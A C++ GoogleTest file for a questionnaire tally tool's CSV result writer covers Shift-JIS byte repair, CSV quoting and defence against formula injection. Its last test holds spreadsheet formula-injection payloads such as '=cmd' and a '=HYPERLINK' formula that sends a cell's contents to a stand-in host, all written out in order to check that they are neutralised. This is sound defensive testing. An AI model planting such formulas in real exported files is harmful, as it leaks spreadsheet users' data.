#include "tally/core/result_file.h"

#include <gtest/gtest.h>

#include "support/test_support.h"
#include "tally/core/tally_tables.h"

namespace {

using questionnaire::QuestionDefinition;
using questionnaire::QuestionKind;
using test_support::Sjis;

QuestionDefinition Question(QuestionKind kind, const char* text,
                            std::initializer_list<const char*> choices = {}) {
    QuestionDefinition question{kind, Sjis(text), {}};
    for (const char* choice : choices) {
        question.Choices.push_back(Sjis(choice));
    }
    return question;
}

TEST(ResultFile, ColumnsComeFromTheQuestionnaireAndSpecialCellsAreQuoted) {
    tally::TallyTables tables;
    // A longer questionnaire first: nothing of it may survive the second fill.
    questionnaire::QuestionnaireDefinition earlier;
    for (int q = 1; q <= 10; ++q) {
        earlier.Questions.push_back(
            Question(QuestionKind::MultipleChoice, "old", {"a", "b", "c", "d", "e"}));
    }
    tally::FillFromDefinition(tables, earlier);

    questionnaire::QuestionnaireDefinition definition;
    definition.Questions = {
        Question(QuestionKind::SingleChoice, "a,b", {"x", "say \"hi\"", "表"}),
        Question(QuestionKind::FreeText, ""),  // defined, but no text: no columns
        Question(QuestionKind::FreeText, "感想"),
        Question(QuestionKind::SingleChoice, "q4"),  // no choices: still one column
    };
    tally::FillFromDefinition(tables, definition);
    EXPECT_EQ(tables.QuestionKinds[2], QuestionKind::FreeText);
    EXPECT_EQ(tables.QuestionKinds[5], QuestionKind::None);
    EXPECT_EQ(tables.ChoiceTexts[1][4], "");
    EXPECT_EQ(tables.ChoiceTexts[3][1], "");

    tables.AnswerTable.resize(2);
    auto& first = tables.AnswerTable[0];
    first[1] = "PC01";
    first[2] = Sjis("1番");
    first[6] = "1";
    first[7] = "0";
    first[8] = "0";
    first[11] = "not a column";
    first[16] = Sjis("楽しい,また");
    first[21] = "\r";
    auto& second = tables.AnswerTable[1];
    second[1] = "PC02";
    second[2] = "a\"b";
    second[6] = "0";
    second[7] = "1";
    second[16] = "x\ny";
    second[21] = "5";

    EXPECT_EQ(tally::FormatResultFile(tables, 2),
              Sjis("質問,,\"a,b\",,,感想,q4,\r\n"
                   "コンピュータ名,氏名等,x,\"say \"\"hi\"\"\",表,,,\r\n"
                   "PC01,1番,1,0,0,\"楽しい,また\",,\r\n"  // line breaks never reach a cell
                   "PC02,\"a\"\"b\",0,1,,xy,5,\r\n"));
}

// The result file's cells as a spreadsheet reading code page 932 sees them: a lead byte takes the
// next byte, whatever it is, as its trail byte; only then do commas, quotes and line ends count.
std::vector<std::vector<std::string>> SpreadsheetCells(std::string_view bytes) {
    std::vector<std::vector<std::string>> rows(1);
    std::string cell;
    bool quoted = false;
    for (std::size_t i = 0; i < bytes.size(); ++i) {
        const auto byte = static_cast<unsigned char>(bytes[i]);
        if (((byte >= 0x81 && byte <= 0x9F) || (byte >= 0xE0 && byte <= 0xFC)) &&
            i + 1 < bytes.size()) {
            cell += bytes.substr(i, 2);
            ++i;
        } else if (byte == '"') {
            quoted = !quoted;
            cell += '"';
        } else if (quoted || (byte != ',' && byte != '\r' && byte != '\n')) {
            cell += bytes[i];
        } else if (byte == ',') {
            rows.back().push_back(std::move(cell));
            cell.clear();
        } else if (byte == '\n') {
            rows.emplace_back();
        }
    }
    rows.pop_back();  // after the last line end
    return rows;
}

tally::TallyTables OneQuestionEach() {
    tally::TallyTables tables;
    questionnaire::QuestionnaireDefinition definition;
    definition.Questions = {Question(QuestionKind::SingleChoice, "=1+1", {"@a", "-b"}),
                            Question(QuestionKind::FreeText, "+q")};
    tally::FillFromDefinition(tables, definition);
    return tables;
}

TEST(ResultFile, ALeadByteWithoutItsTrailByteBecomesAQuestionMark) {
    struct Case {
        const char* name;
        std::string cell;
        std::string written;
    };
    const Case cases[] = {
        {"lone lead byte at the end", "ab\x82", "ab?"},
        {"lead byte before a comma", "\x82,x", "\"?,x\""},
        {"lead byte before a quote", "\x9f\"", "\"?\"\"\""},
        {"lead byte before a line feed", "\xe0\n", "?"},
        {"lead byte before a control byte", "\xfc\x01", "?"},
        {"two lone lead bytes", "\x81\x0a\x81", "??"},
        {"control bytes never reach a cell, TAB does", std::string("a\0b\x1a\x7f\rc\td\x1f", 11),
         "abc\td"},
        {"whole characters stay", Sjis("表あ①ｱ"), Sjis("表あ①ｱ")},
        {"a lead byte is the trail byte of the one before", "\x81\x81\x81", "\x81\x81?"},
    };
    for (const Case& testCase : cases) {
        SCOPED_TRACE(testCase.name);
        tally::TallyTables tables = OneQuestionEach();
        tables.ChoiceTexts[1][2] = testCase.cell;
        tables.AnswerTable.resize(1);
        tables.AnswerTable[0][2] = testCase.cell;
        tables.AnswerTable[0][11] = testCase.cell;

        const std::string file = tally::FormatResultFile(tables, 1);

        const auto rows = SpreadsheetCells(file);
        ASSERT_EQ(rows.size(), 3u) << file;
        for (const auto& row : rows) {
            ASSERT_EQ(row.size(), 5u) << file;  // two, then two choices and one free text
        }
        EXPECT_EQ(rows[1][3], testCase.written);
        EXPECT_EQ(rows[2][1], testCase.written);
        EXPECT_EQ(rows[2][4], testCase.written);
    }
}

TEST(ResultFile, AnswerTextsNeverStartAFormula) {
    tally::TallyTables tables = OneQuestionEach();
    tables.AnswerTable.resize(3);
    tables.AnswerTable[0][1] = "=cmd";
    tables.AnswerTable[0][2] = "=HYPERLINK(\"http://x\",\"y\")";
    tables.AnswerTable[0][6] = "-1";  // value lines stay numbers
    tables.AnswerTable[0][7] = "+1";
    tables.AnswerTable[0][11] = "@SUM(A1)";
    tables.AnswerTable[1][1] = "+PC";
    tables.AnswerTable[1][2] = "\tname";
    tables.AnswerTable[1][11] = "-2";  // free text, even when it reads as a number
    tables.AnswerTable[2][1] = "PC=3";
    tables.AnswerTable[2][2] = "\x82";  // repaired to "?" first
    tables.AnswerTable[2][6] = "=x";    // no integer, so it came from a free-text section
    tables.AnswerTable[2][11] = "\r";
    // A spreadsheet drops a leading NUL and would take what follows for a formula.
    tables.AnswerTable.push_back({});
    tables.AnswerTable[3][1] = std::string("\0=HYPERLINK(\"http://x?leak=\"&B3)", 32);
    tables.AnswerTable[3][2] = std::string("\x01\0\x7f+1", 6);
    tables.AnswerTable[3][11] = "\x1f\x1f@x";

    EXPECT_EQ(tally::FormatResultFile(tables, 4),
              "\x8e\xbf\x96\xe2,,=1+1,,+q,\r\n"  // 質問: the questionnaire's own texts stay
              "\x83\x52\x83\x93\x83\x73\x83\x85\x81\x5b\x83\x5e\x96\xbc,"
              "\x8e\x81\x96\xbc\x93\x99,@a,-b,,\r\n"
              "'=cmd,\"'=HYPERLINK(\"\"http://x\"\",\"\"y\"\")\",-1,+1,'@SUM(A1),\r\n"
              "'+PC,'\tname,,,'-2,\r\n"
              "PC=3,?,'=x,,,\r\n"
              "\"'=HYPERLINK(\"\"http://x?leak=\"\"&B3)\",'+1,,,'@x,\r\n");
}

}  // namespace
